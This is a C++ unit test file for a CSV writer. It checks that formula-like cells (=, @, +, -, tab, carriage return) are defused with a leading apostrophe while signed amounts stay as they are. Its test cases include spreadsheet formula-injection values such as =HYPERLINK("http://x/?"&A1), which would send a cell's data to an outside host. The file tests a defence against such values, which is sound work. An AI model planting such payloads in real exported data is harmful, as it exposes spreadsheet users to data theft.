// CSV cells that a spreadsheet would run as formulas, and the tables that write them.
#include "render/csv_cells.hpp"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>

#include "chart_fixtures.hpp"

namespace quorvane::render {
namespace {

using testing::plan;

// Only the first character decides: a cell starting with =, @, a tab or a carriage return gets a
// leading apostrophe, as do +A, -HYPERLINK(...) and a lone -, while signed values such as -5, +3d,
// -$1,200.50, --5 and -1mo, and an = later in the text as in a=b, are written unchanged.
TEST(CsvCells, FormulasGetAnApostropheAndAmountsStay) {
    struct Case {
        const char* cell;
        const char* written;
    };
    const Case cases[] = {
        {"=1+1", "'=1+1"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"=HYPERLINK(\"http://x/?\"&A1)", "'=HYPERLINK(\"http://x/?\"&A1)"},
        {"+A", "'+A"},
        {"-HYPERLINK(\"x\")", "'-HYPERLINK(\"x\")"},
        {"\tcmd", "'\tcmd"},
        {"\rcmd", "'\rcmd"},
        {"-", "'-"},
        {"-5", "-5"},
        {"+3d", "+3d"},
        {"-$1,200.50", "-$1,200.50"},
        {"--5", "--5"},
        {"-x5", "-x5"},
        {"-1mo", "-1mo"},
        {"Design", "Design"},
        {"", ""},
        {"a=b", "a=b"},
    };
    // Streaming the input cell into the message names the failing case.
    for (const Case& c : cases)
        EXPECT_EQ(defused_csv_cell(c.cell), c.written) << c.cell;
}

TEST(CsvCells, TablesWriteDefusedCells) {
    ChartConfig config = plan(R"j({"tasks": [
        {"name": "=HYPERLINK(\"http://x/?\"&A1)", "description": "-5"},
        {"name": "@SUM(A1)", "description": "+A"}]})j");
    std::string dir = ::testing::TempDir();
    std::string path = dir + "/defused.csv";
    render_table(config, path);
    std::string text;
    {
        // Opened in binary so the CRLF row endings reach the comparison untranslated.
        std::FILE* f = std::fopen(path.c_str(), "rb");
        ASSERT_NE(f, nullptr);
        char buf[512];
        // One read of up to 512 bytes takes the whole file, which is far shorter than that.
        std::size_t n = std::fread(buf, 1, sizeof buf, f);
        text.assign(buf, n);
        std::fclose(f);
    }
    std::remove(path.c_str());
    EXPECT_EQ(text,
              "Task,Name,Description\r\n"
              "1.,\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",-5\r\n"
              "2.,'@SUM(A1),'+A\r\n");
}

}  // namespace
}  // namespace quorvane::render
